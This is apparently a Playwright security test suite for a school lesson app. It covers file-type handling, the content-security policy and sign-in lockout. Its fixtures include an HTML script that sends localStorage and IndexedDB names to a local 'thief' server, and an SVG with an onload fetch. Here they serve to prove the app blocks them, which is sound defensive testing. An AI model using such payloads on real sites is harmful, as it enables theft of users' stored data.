import { readFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import type { Page } from '@playwright/test';
import { button, card, demo, expect, faults, goBack, openApp, openSignedIn, origin, pdfFrame, signIn, test } from './harness';

const FILE_NOT_LOADED = 'The file could not be loaded. Check your connection and try again.';
const WEB_PAGE = "The school's server sent a web page instead of the file.";

/** A listener on another port, standing for the thief's server. */
async function thief(): Promise<{ url: string; hits: string[]; close: () => Promise<void> }> {
  // The caller receives this same array, so requests that arrive later show up in it without
  // asking again.
  const hits: string[] = [];
  const server: Server = createServer((req, res) => {
    hits.push(req.url ?? '');
    res.setHeader('Access-Control-Allow-Origin', '*');
    res.end('ok');
  });
  // Port 0 lets the system choose a free port, which is why the address is read only after
  // listening has begun.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    hits,
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

/** The lesson page's script: decrypt the stored token with the page's own key and send it away. */
function stealingPage(to: string): string {
  // JSON.stringify puts the address into the script as a quoted string literal.
  return `<!doctype html><script>
    (async () => {
      const names = (await indexedDB.databases()).map((d) => d.name);
      fetch(${JSON.stringify(to)} + '/steal?dbs=' + encodeURIComponent(names.join(',')) + '&ls=' + encodeURIComponent(JSON.stringify(localStorage)));
    })();
  </script>`;
}

/** Serves course 2 with one lesson holding one resource, and opens it. */
async function openResource(page: Page, resource: { type: string; title: string; data: string }) {
  // The id is 2 because the Algebra Foundations card requests /api/courses/2. The caller must be
  // on the tab that lists this card.
  const course = { id: 2, title: 'Crafted', chapters: [{ title: 'C', lessons: [{ title: 'L', resources: [resource] }] }] };
  await faults.add({ path: '/api/courses/2', body: JSON.stringify(course) });
  await card(page, 'Algebra Foundations').click();
  // Seeing the planted title proves that the fault's course replaced the server's before its
  // chapter and lesson are clicked.
  await expect(page.getByRole('heading', { name: 'Crafted' })).toBeVisible();
  await button(page, 'C').click();
  await button(page, 'L').click();
  await button(page, resource.title).click();
}

/** Every http(s) address the page and its frames asked for that is not the app's origin. */
function outsideRequests(page: Page): string[] {
  const outside: string[] = [];
  // Listening on the context rather than the page also takes in requests from frames and from
  // further pages it opens.
  page.context().on('request', (request) => {
    const url = request.url();
    // The slash after the origin matters: without it, an origin ending in :80 would also accept
    // one ending in :8081. Schemes such as blob: and data: are left out because they do not go
    // over the network.
    if (/^https?:/.test(url) && !url.startsWith(`${origin}/`)) outside.push(url);
  });
  return outside;
}

test.describe('lesson files', () => {
  // A page sent in the file's place is said to be one, without blaming the connection or offering "Try again".
  for (const [name, served, words] of [
    ['refused by the server', undefined, FILE_NOT_LOADED],
    ['served as a page', 'text/html; charset=utf-8', WEB_PAGE],
    ['served typed as a PDF', 'application/pdf', WEB_PAGE],
  ] as const) {
    test(`an HTML file listed as a PDF, ${name}, shows its failure message and nothing leaves the origin`, async ({ page }) => {
      const away = await thief();
      try {
        await openSignedIn(page);
        const outside = outsideRequests(page);
        // The file's script could run only in a document of its own: a frame, or the page led to it.
        const documents: string[] = [];
        page.on('frameattached', (frame) => documents.push(`frame ${frame.url()}`));
        page.on('framenavigated', (frame) => {
          if (frame === page.mainFrame() && !frame.url().startsWith(origin)) documents.push(`page ${frame.url()}`);
        });
        if (served) {
          await faults.add({ path: '/uploads/lessonResourses/notes.html', status: 200, body: stealingPage(away.url), contentType: served });
        }
        await openResource(page, { type: 'PDF', title: 'Notes', data: 'notes.html' });
        const file = async () => (await faults.requests()).filter((r) => r.url === '/uploads/lessonResourses/notes.html');
        await expect.poll(async () => (await file()).length).toBeGreaterThan(0);
        expect((await file()).every((r) => !r.hasAuthorization)).toBe(true);
        await expect(page.getByRole('alert')).toHaveText(words);
        await expect(button(page, 'Try again')).toHaveCount(words === WEB_PAGE ? 0 : 1);
        await expect(page.locator('iframe')).toHaveCount(0);
        // The refusal is shown and no document ever held the file, so its script never ran.
        expect(documents).toEqual([]);
        expect(away.hits).toEqual([]);
        expect(outside).toEqual([]);
      } finally {
        await away.close();
      }
    });
  }

  test('an SVG listed as an image, and a JSON 500 or an empty answer for a PDF, show their failure messages', async ({ page }) => {
    await openSignedIn(page);
    await faults.add({
      path: '/uploads/lessonResourses/cell-diagram.png',
      status: 200,
      body: '<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'/api/user\')"><rect width="9" height="9"/></svg>',
      contentType: 'image/svg+xml',
    });
    await openResource(page, { type: 'Image', title: 'Drawing', data: 'cell-diagram.png' });
    await expect(page.getByText('The app cannot show this kind of file.')).toBeVisible();
    await expect(page.getByRole('img', { name: 'Drawing' })).toHaveCount(0);

    for (const [fault, words] of [
      [{ status: 500 }, FILE_NOT_LOADED],
      [{ status: 200, body: '', contentType: 'application/pdf' }, 'This file is not a PDF the app can show.'],
    ] as const) {
      await page.goto(origin);
      await expect(page.getByRole('heading', { name: 'Class Room' })).toBeVisible({ timeout: 15_000 });
      await faults.add({ path: '/uploads/lessonResourses/algebra-notes.pdf', ...fault });
      await openResource(page, { type: 'PDF', title: 'Sheet', data: 'algebra-notes.pdf' });
      await expect(page.getByText(words)).toBeVisible();
      await expect(page.locator('iframe')).toHaveCount(0);
    }
  });
});

test.describe('lesson files typed as real servers type them', () => {
  test('a PDF sent as bytes of no type or as application/x-pdf, and a JPEG typed image/jpg open, each as what its bytes say', async ({ page }) => {
    await openSignedIn(page);
    const pdf = readFileSync(path.join(__dirname, '../devserver/uploads/lessonResourses/algebra-notes.pdf'));
    await faults.add({ path: '/uploads/lessonResourses/algebra-notes.pdf', bodyBase64: pdf.toString('base64'), contentType: 'application/octet-stream' });
    await openResource(page, { type: 'PDF', title: 'Sheet', data: 'algebra-notes.pdf' });
    await expect(pdfFrame(page)).toHaveAttribute('src', new RegExp(`^blob:${origin}/`));

    // Typed as older servers type a PDF, with a line before its header, as PDF readers allow.
    await page.goto(origin);
    await expect(page.getByRole('heading', { name: 'Class Room' })).toBeVisible({ timeout: 15_000 });
    const led = Buffer.concat([Buffer.from('\r\n'), pdf]);
    await faults.add({ path: '/uploads/lessonResourses/algebra-notes.pdf', bodyBase64: led.toString('base64'), contentType: 'application/x-pdf' });
    await openResource(page, { type: 'PDF', title: 'Sheet', data: 'algebra-notes.pdf' });
    await expect(pdfFrame(page)).toHaveAttribute('src', new RegExp(`^blob:${origin}/`));

    // A real JPEG, drawn by the browser itself.
    const jpeg = await page.evaluate(() => {
      const canvas = document.createElement('canvas');
      [canvas.width, canvas.height] = [40, 30];
      const context = canvas.getContext('2d')!;
      context.fillStyle = '#2a7';
      context.fillRect(0, 0, 40, 30);
      return canvas.toDataURL('image/jpeg').split(',')[1];
    });
    await page.goto(origin);
    await expect(page.getByRole('heading', { name: 'Class Room' })).toBeVisible({ timeout: 15_000 });
    await faults.add({ path: '/uploads/lessonResourses/photo.jpg', bodyBase64: jpeg, contentType: 'image/jpg' });
    await openResource(page, { type: 'Image', title: 'Photo', data: 'photo.jpg' });
    const image = page.getByRole('img', { name: 'Photo' });
    await expect(image).toBeVisible();
    await expect(page.getByText(FILE_NOT_LOADED)).toHaveCount(0);
  });
});

test.describe('page policy', () => {
  test('the app runs under its policy: no violation on the road through every tab, a PDF, an image, a video and a quiz with a figure', async ({ page }) => {
    const violations: string[] = [];
    await page.exposeFunction('reportViolation', (text: string) => violations.push(text));
    await page.addInitScript(() => {
      document.addEventListener('securitypolicyviolation', (event) => {
        (window as unknown as { reportViolation: (text: string) => void }).reportViolation(`${event.violatedDirective} ${event.blockedURI}`);
      });
    });
    // The video embed is answered here: the test stays off the internet.
    await page
      .context()
      .route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><title>embed</title>' }));
    const pageAnswer = page.waitForResponse((response) => response.url() === `${origin}/`);
    const { consoleLines } = await openApp(page);
    const policy = (await (await pageAnswer).allHeaders())['content-security-policy'];
    expect(policy).toContain("script-src 'self';");
    expect(policy).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/);
    await signIn(page);

    await page.getByRole('tab', { name: 'Notice Board' }).click();
    await expect(page.getByRole('heading', { name: 'Notice Board' })).toBeVisible();
    await page.getByRole('tab', { name: 'Exam Center' }).click();
    await expect(page.getByRole('heading', { name: 'Exam Center' })).toBeVisible();
    await page.getByRole('tab', { name: 'Class Room' }).click();

    await card(page, 'Algebra Foundations').click();
    await button(page, 'Real Numbers').click();
    await button(page, 'Rational and Irrational Numbers').click();
    await button(page, 'Real Numbers: Summary Sheet').click();
    await expect(pdfFrame(page)).toHaveAttribute('src', /^blob:/);
    await goBack(page);
    await goBack(page);
    await card(page, 'Biology: Cells to Systems').click();
    await button(page, 'The Cell').click();
    await button(page, 'Cell Organelles').click();
    await button(page, 'Labelled Animal Cell Diagram').click();
    await expect(page.getByRole('img', { name: 'Labelled Animal Cell Diagram' })).toBeVisible();
    await page.goto(origin);
    await card(page, 'Physics for Class 9').click();
    await button(page, 'Motion').click();
    await button(page, 'Speed and Velocity').click();
    await button(page, 'Speed and Velocity: Lecture').click();
    await expect(page.locator('iframe[title="YouTube video player"]')).toBeVisible();
    await page.goto(origin);
    await page.getByRole('tab', { name: 'Exam Center' }).click();
    await card(page, 'Biology: Cells to Systems').click();
    await card(page, 'Cell Growth in Figures').click();
    await expect(page.getByRole('img', { name: 'A plant cell' })).toBeVisible();

    // A last violation made on purpose: once it is reported, every one before it has been.
    const SENTINEL = 'http://127.0.0.2:9/sentinel.png';
    await page.evaluate((src) => void Object.assign(new Image(), { src }), SENTINEL);
    await expect.poll(() => violations).toContain(`img-src ${SENTINEL}`);
    expect(violations).toEqual([`img-src ${SENTINEL}`]);
    expect(consoleLines.filter((line) => /Content[- ]Security[- ]Policy/i.test(line) && !line.includes(SENTINEL))).toEqual([]);
  });
});

test.describe('sign-in', () => {
  test('wrong passwords are held back after five, and the screen says for how long', async ({ page }) => {
    // These attempts go straight from the test process to the server, with wrong-0 to wrong-4 as
    // passwords. Each must still get 422, which shows that the hold begins only after the fifth.
    for (let i = 0; i < 5; i++) {
      const res = await fetch(`${origin}/api/login`, {
        method: 'POST',
        headers: { 'Content-Type': 'application/x-www-form-urlencoded', Accept: 'application/json' },
        body: new URLSearchParams({ phone: demo.phone, password: `wrong-${i}` }),
      });
      expect(res.status).toBe(422);
    }
    await openApp(page);
    await page.getByLabel('Phone Number Here').fill(demo.phone, { timeout: 15_000 });
    // The right password is used for the sixth attempt, so only the hold can explain the refusal.
    await page.getByLabel('Password Here').fill(demo.password);
    await page.getByRole('button', { name: 'SIGN IN' }).click();
    // The seconds are matched as any number because they depend on how long the page took to get
    // here.
    await expect(page.getByRole('alert').getByText(/^Too many sign-in attempts\. Please try again in \d+ seconds\.$/)).toBeVisible();
    await expect(page.getByRole('heading', { name: 'Sign in' })).toBeVisible();
  });
});
